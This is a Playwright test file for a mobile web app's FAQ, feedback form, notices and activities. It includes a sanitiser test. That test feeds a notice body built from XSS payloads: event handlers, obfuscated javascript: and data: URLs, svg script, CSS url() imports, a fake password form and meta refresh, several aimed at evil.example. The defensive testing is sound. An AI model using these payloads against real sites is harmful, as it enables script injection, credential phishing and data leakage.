import { demo, expect, login, open, section, shot, test, type Page } from './harness'

/** The text of the first row of a list screen, once the list has drawn it. */
async function firstRow(page: Page, route: string, row: string, part: string) {
  const first = section(page, route).locator(row).first()
  await expect(first).toBeVisible()
  return { row: first, text: (await first.locator(part).innerText()).trim() }
}

/** The detail screen shows the record of the row tapped: its title, and a body drawn as rich text. */
async function showsArticle(page: Page, route: string, title: string) {
  const screen = section(page, route)
  await expect(screen.locator('.content-article__title')).toHaveText(title)
  await expect(screen.locator('.rich-text')).not.toBeEmpty()
  await expect(screen.locator('.van-skeleton')).toHaveCount(0)
}

test('the FAQ from the personal centre, a written message, the notices and the activities', async ({ page }) => {
  await login(page, demo.agent, demo.password)

  // personal centre → 常见问题 → a category → a question → its answer
  await page.locator('nav.tab-bar').getByText('我的').click()
  await section(page, 'pages/my/index').getByText('常见问题', { exact: true }).click()
  await expect(page).toHaveURL(/#\/pages\/home\/problem$/)
  const category = await firstRow(page, 'pages/home/problem', '.problem__row', '.problem__title')
  await expect(category.row.locator('img.problem__icon')).toBeVisible()
  await shot(page, 'content-faq-categories')
  await category.row.click()
  await expect(page).toHaveURL(/#\/pages\/home\/problemOne\?id=\d+$/)
  const categoryId = /id=(\d+)/.exec(page.url())![1]
  const question = await firstRow(page, 'pages/home/problemOne', '.problem-one__row', '.problem-one__q')
  expect(question.text).toMatch(/^Q:./)
  await shot(page, 'content-faq-questions')
  await question.row.click()
  await expect(page).toHaveURL(new RegExp(`#/pages/home/problemDetails\\?id=\\d+&type_id=${categoryId}$`))
  await showsArticle(page, 'pages/home/problemDetails', question.text.slice('Q:'.length))
  await shot(page, 'content-faq-answer')

  // the message form, entered by its route: a blank message is not sent, a written one is
  await open(page, 'pages/home/feedback')
  const form = section(page, 'pages/home/feedback')
  const field = form.getByPlaceholder('请输入留言内容')
  await field.fill('   ')
  let posted = 0
  page.on('request', (r) => {
    if (r.url().endsWith('/v2/msg/feedback')) posted += 1
  })
  await form.getByRole('button', { name: '确认' }).click()
  await expect(page.locator('.mv-box', { hasText: '请输入留言内容' })).toBeVisible()
  await field.fill('终端开机后一直显示未激活，请帮忙查看。')
  await expect(form.locator('.van-field__word-limit')).toContainText('19/')
  await shot(page, 'content-feedback')
  const reply = page.waitForResponse((r) => r.url().endsWith('/v2/msg/feedback'))
  await form.getByRole('button', { name: '确认' }).click()
  const body = (await (await reply).json()) as { code: number; data: string }
  expect(body.code).toBe(1)
  expect(posted).toBe(1)
  await expect(page.locator('.mv-box', { hasText: body.data })).toBeVisible()
  await expect(page).not.toHaveURL(/feedback/)

  // the notices → one notice
  await open(page, 'pages/home/notice')
  const notice = await firstRow(page, 'pages/home/notice', '.notice__row', '.notice__title')
  // the plain text keeps to one line
  const content = notice.row.locator('.notice__content')
  expect(await content.evaluate((el) => getComputedStyle(el).whiteSpace)).toBe('nowrap')
  await shot(page, 'content-notices')
  await notice.row.click()
  await expect(page).toHaveURL(/#\/pages\/home\/noticeDetails\?id=\d+$/)
  await showsArticle(page, 'pages/home/noticeDetails', notice.text)
  await shot(page, 'content-notice')

  // the activities → one activity
  await open(page, 'pages/home/activity')
  const activity = await firstRow(page, 'pages/home/activity', '.activity__row', '.activity__title')
  await expect(activity.row.locator('.activity__status')).not.toBeEmpty()
  await shot(page, 'content-activities')
  await activity.row.click()
  await expect(page).toHaveURL(/#\/pages\/home\/activityDetails\?id=\d+$/)
  await showsArticle(page, 'pages/home/activityDetails', activity.text)
  await expect(section(page, 'pages/home/activityDetails').locator('.content-article__meta')).toHaveText(/^活动时间: .+ - .+$/)
  await shot(page, 'content-activity')
})

// what the operator's editor could be tricked into storing, read by the browser's own parser
const HOSTILE_NOTICE = [
  '<p>正文<b>要点</b></p><ul><li>第一条</li></ul>',
  '<img src=x onerror="window.__hit=1"><img src="javascript:window.__hit=2">',
  '<a href=" JaVa&#x53;cript:window.__hit=3">链接</a><a href="data:text/html,<script>parent.__hit=4</script>">数据</a>',
  '<iframe src="javascript:parent.__hit=5"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
  '<style>@import url(https://evil.example/a.css); .title-bar{display:none}</style>',
  '<p style="background:u\\72l(https://evil.example/p.png);color:red">远程背景</p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">遮罩</div>',
  '<form action="https://evil.example/"><input name="pw" type="password"><button>登录</button></form>',
  '<svg><script>window.__hit=6</script></svg><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
].join('')

test.describe('on a small phone', () => {
  test.use({ viewport: { width: 320, height: 568 } })

  test('a long message, the keyboard still up: one tap on "确认" sends it', async ({ page }) => {
    await login(page, demo.agent, demo.password)
    await open(page, 'pages/home/feedback')
    const form = section(page, 'pages/home/feedback')
    const field = form.getByPlaceholder('请输入留言内容')
    // the page is now taller than the phone
    const long = '终端开机后一直显示未激活，已重启多次，商户无法收款，请尽快帮忙查看处理。'.repeat(14).slice(0, 500)
    await field.fill(long)
    await expect(field).toBeFocused()
    const sent = page.waitForRequest((r) => r.url().endsWith('/v2/msg/feedback'))
    // the tap takes the focus from the text box: the page must not move under the finger
    await form.getByRole('button', { name: '确认' }).tap()
    expect(new URLSearchParams((await sent).postData() ?? '').get('content')).toBe(long)
    await expect(page).not.toHaveURL(/feedback/)
  })
})

test('a hostile notice body is drawn harmless by the browser', async ({ page }) => {
  const outside: string[] = []
  page.on('request', (r) => {
    if (r.url().includes('evil.example')) outside.push(r.url())
  })
  await page.route('**/v2/Notice/detail', async (route) => {
    const reply = await route.fetch()
    const body = (await reply.json()) as { data: Record<string, unknown> | null }
    await route.fulfill({ response: reply, json: { code: 1, msg: 'ok', data: { ...(body.data ?? {}), title: '安全测试', content: HOSTILE_NOTICE } } })
  })
  await login(page, demo.agent, demo.password)
  await open(page, 'pages/home/notice')
  await section(page, 'pages/home/notice').locator('.notice__row').first().click()
  const box = section(page, 'pages/home/noticeDetails').locator('.rich-text')
  await expect(box).toContainText('正文')
  await expect(box.locator('li')).toHaveText('第一条')
  // what legitimate content needs survives, and looks like what it is
  expect(await box.locator('ul').evaluate((el) => getComputedStyle(el).listStyleType)).toBe('disc')
  await expect(box).toContainText('远程背景')
  const found = await box.evaluate((el) => {
    const all = (selector: string) => Array.from(el.querySelectorAll<HTMLElement>(selector))
    return {
      tags: all('script,style,iframe,object,embed,form,input,button,svg,base,meta').map((e) => e.tagName),
      handlers: all('*').flatMap((e) => Array.from(e.attributes).filter((a) => a.name.startsWith('on')).map((a) => a.name)),
      addresses: all('[href],[src]')
        .map((e) => e.getAttribute('href') ?? e.getAttribute('src') ?? '')
        .filter((u) => !/^(https?:|\/|[\w.-]+(\/|$))/i.test(u)),
      styles: all('[style]').map((e) => e.getAttribute('style') ?? '').filter((s) => /url\(|(^|;)\s*(position|z-index|inset)\s*:/i.test(s)),
      hit: (window as unknown as { __hit?: number }).__hit,
    }
  })
  expect(found).toEqual({ tags: [], handlers: [], addresses: [], styles: [], hit: undefined })
  await expect(page.locator('section[data-route="pages/home/noticeDetails"] .title-bar')).toBeVisible()
  await shot(page, 'content-hostile-notice')
  expect(outside).toEqual([])
})
